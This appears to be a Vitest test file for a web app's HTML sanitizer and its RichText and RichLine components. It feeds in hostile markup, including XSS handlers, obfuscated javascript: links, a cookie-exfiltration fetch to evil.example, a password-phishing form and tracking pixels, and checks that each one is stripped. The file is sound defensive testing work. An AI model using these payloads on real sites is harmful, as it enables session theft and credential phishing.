/*
 * Feeds markup to the sanitizer and to the two components that show it, and compares the exact
 * HTML that comes out. sanitize() keeps formatting, inline styles and permitted pictures but
 * removes whatever could run code, send data, load from foreign hosts or leave its box. RichText
 * puts that result into a chosen tag, while RichLine is stricter and keeps only inline emphasis,
 * reducing links and blocks to their text. Pictures are judged against the page's own origin and
 * the hosts in the global MERROWIN_CONFIG.
 */
import { render } from '@testing-library/preact';
import { afterEach, describe, expect, it } from 'vitest';
import { RichLine } from '../../src/ui/RichLine';
import { RichText, sanitize } from '../../src/ui/RichText';

describe('sanitize', () => {
  it.each([
    ['script element', '<p>ok</p><script>alert(1)</script>', '<p>ok</p>'],
    ['event handler', '<img src="a.png" onerror="alert(1)">', '<img src="a.png">'],
    ['javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['obfuscated javascript: link', '<a href=" jav&#x09;ascript:alert(1)">x</a>', '<a>x</a>'],
    ['other scheme', '<a href="tel:123">x</a>', '<a>x</a>'],
    ['svg handler', '<svg><g onload="alert(1)"></g></svg>', '<svg><g></g></svg>'],
    ['style element', '<style>body{display:none}</style><b>t</b>', '<b>t</b>'],
    ['iframe', '<iframe src="https://e.example/"></iframe>', ''],
  ])('drops %s', (_, input, out) => {
    expect(sanitize(input)).toBe(out);
  });

  it('keeps formatting, inline styles and images', () => {
    // The picture uses the page's own origin because foreign hosts are blocked. The result must
    // equal the input to the letter, down to the spacing inside the style.
    const html = `<p style="color: red;">一<strong>二</strong><em>三</em><br><img src="${location.origin}/media/a.jpg" alt="图"></p><ul><li>四</li></ul>`;
    expect(sanitize(html)).toBe(html);
    expect(sanitize('<img src="/uploads/x.png">')).toBe('<img src="/uploads/x.png">');
  });

  it.each([['https://example.com/a'], ['http://example.com/a'], ['/relative/path'], ['page.html?x=1']])(
    'opens %s links in a new context without an opener',
    (href) => {
      const out = document.createElement('div');
      // The markup asks for the opposite, _self and opener, to show that both values are
      // overwritten and not merely filled in when absent. The href must stay as written, relative
      // ones included.
      out.innerHTML = sanitize(`<a href="${href}" target="_self" rel="opener">x</a>`);
      const a = out.querySelector('a');
      expect(a?.getAttribute('href')).toBe(href);
      expect(a?.getAttribute('target')).toBe('_blank');
      expect(a?.getAttribute('rel')).toBe('noopener noreferrer');
    },
  );

  it('treats empty and missing input as empty text', () => {
    expect(sanitize('')).toBe('');
    expect(sanitize(undefined)).toBe('');
    expect(sanitize(null)).toBe('');
  });
});

// Payloads of a stored-markup probe: each must come out unable to act, track or leave its box.
describe('stored markup that tries to act or track', () => {
  // One test below sets this global. Left in place, it would widen the list of permitted picture
  // hosts for the tests after it.
  afterEach(() => {
    (globalThis as { MERROWIN_CONFIG?: unknown }).MERROWIN_CONFIG = undefined;
  });

  // Parses the sanitized string again, as a page would, so that a test can count elements rather
  // than compare text.
  const probe = (html: string) => {
    const box = document.createElement('div');
    box.innerHTML = sanitize(html);
    return box;
  };

  // Styles are filtered by declaration: position:fixed goes, while inset and z-index may stay
  // because they do nothing on an unpositioned block. A url() costs the whole style attribute,
  // which is why color:red vanishes with the tracking background. Form controls go together with
  // their text, but a paragraph inside the form survives. A blocked picture leaves a span showing
  // its alt text, or '图片' without one, whereas video, source and svg image elements stay and lose
  // only the foreign address.
  it.each([
    [
      'a form posting a typed password away',
      '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input type="password" name="p"><button formaction="https://evil.example/b">登录</button><textarea></textarea><select><option>1</option></select></form>',
      '<p>请重新登录</p>',
    ],
    [
      'a full-screen fixed box',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">中奖了</div>',
      '<div style="inset:0;z-index:99999;background:#fff">中奖了</div>',
    ],
    [
      'a sticky box in capitals',
      '<div style="color:red; POSITION : Sticky ;top:0">x</div>',
      '<div style="color:red;top:0">x</div>',
    ],
    ['a box moved out by a transform', '<p style="transform: translateY(-500px)">x</p>', '<p>x</p>'],
    ['a position hidden behind a comment', '<div style="position:/**/fixed">x</div>', '<div>x</div>'],
    ['a position hidden behind an escape', '<div style="pos\\ition:fixed">x</div>', '<div>x</div>'],
    [
      'a tracking background',
      '<p style="color:red;background:url(https://tracker.example/p.gif)">x</p>',
      '<p>x</p>',
    ],
    [
      'a tracking picture',
      '<p>文<img src="https://tracker.example/p.gif?u=1" width="1" height="1"></p>',
      '<p>文<span class="rich-text__blocked">图片</span></p>',
    ],
    [
      'a picture from another host, with its alt text',
      '<img src="//cdn.other.example/a.jpg" alt="示意图">',
      '<span class="rich-text__blocked">示意图</span>',
    ],
    [
      'further sources in srcset',
      '<img src="/media/a.jpg" srcset="https://tracker.example/a.jpg 2x">',
      '<img src="/media/a.jpg">',
    ],
    [
      'a video poster and source from elsewhere',
      '<video poster="https://tracker.example/p.jpg"><source src="https://tracker.example/v.mp4"></video>',
      '<video><source></video>',
    ],
    [
      'a javascript: link',
      '<a href="javascript:fetch(\'//evil.example/\'+document.cookie)">点我</a>',
      '<a>点我</a>',
    ],
    ['a javascript: link in entities', '<a href="&#106;avascript:alert(1)">x</a>', '<a>x</a>'],
    [
      'an svg with onload',
      '<svg onload="alert(1)"><circle r="1"></circle></svg>',
      '<svg><circle r="1"></circle></svg>',
    ],
    [
      'an svg picture from elsewhere',
      '<svg><image href="https://tracker.example/p.svg"></image></svg>',
      '<svg><image></image></svg>',
    ],
  ])('%s', (_name, input, out) => {
    expect(sanitize(input)).toBe(out);
  });

  it('loads pictures from the server and the configured media hosts only', () => {
    // Set after the module was imported and still honoured, so the hosts are read when sanitize()
    // runs.
    (globalThis as { MERROWIN_CONFIG?: unknown }).MERROWIN_CONFIG = {
      serverBase: 'https://api.example.com',
      mediaHosts: 'img.example.com, cdn.example.com:8443',
    };
    // The first four are allowed: the server, both listed hosts and a relative path. The fifth
    // lacks the port 8443 its entry names, and the sixth is a subdomain of a listed host; a match
    // has to be exact in both respects. Four pictures kept and two blocked account for all six.
    const srcs = [
      'https://api.example.com/media/a.jpg',
      'https://img.example.com/a.jpg',
      'https://cdn.example.com:8443/b.jpg',
      '/uploads/c.png',
      'https://cdn.example.com/port-differs.jpg',
      'https://evil.img.example.com/d.jpg',
    ];
    const box = probe(srcs.map((src) => `<img src="${src}">`).join(''));
    expect(Array.from(box.querySelectorAll('img'), (i) => i.getAttribute('src'))).toEqual(srcs.slice(0, 4));
    expect(box.querySelectorAll('.rich-text__blocked')).toHaveLength(2);
  });
});

describe('RichText', () => {
  it('renders sanitized markup in the chosen tag', () => {
    const { container } = render(
      <RichText tag="span" class="intro" html={'<b>粗</b><img src="x.png" onerror="window.__x=1">'} />,
    );
    // The selector needs both classes, so the caller's class has to be added to rich-text and not
    // replace it.
    const span = container.querySelector('span.rich-text.intro');
    expect(span?.innerHTML).toBe('<b>粗</b><img src="x.png">');
    expect(container.querySelector('[onerror]')).toBeNull();
  });
});

describe('RichLine', () => {
  // Emphasis survives without its attributes, and a paragraph turns into a span so that it can sit
  // inside a line. Links and div blocks give up their tags but keep their text, giving '链接块',
  // whereas script, style and svg lose their content too. Entities must stay escaped, or
  // '&lt;C&gt;' would turn into a tag.
  it.each([
    ['plain text', '一级消防工程师', '一级消防工程师'],
    ['inline emphasis', '读懂<em>“ABC”</em>与<strong>B</strong>', '读懂<em>“ABC”</em>与<strong>B</strong>'],
    ['entities', 'A &amp; B &lt;C&gt;', 'A &amp; B &lt;C&gt;'],
    ['paragraph as inline', '<p>从建筑分类<br>到防火分区</p>', '<span>从建筑分类<br>到防火分区</span>'],
    ['attributes', '<em onclick="x()" style="position:fixed" class="a">t</em>', '<em>t</em>'],
    ['handlers on dropped tags', '<img src=x onerror="alert(1)">t', 't'],
    ['scripts and styles with their text', '<script>alert(1)</script><style>*{}</style>t', 't'],
    ['links and blocks kept as text', '<a href="javascript:alert(1)">链接</a><div>块</div>', '链接块'],
    ['svg', '<svg><g onload="alert(1)">x</g></svg>t', 't'],
  ])('%s', (_, html, out) => {
    const { container } = render(<RichLine html={html} />);
    expect(container.querySelector('.rich-text')?.innerHTML).toBe(out);
  });
});
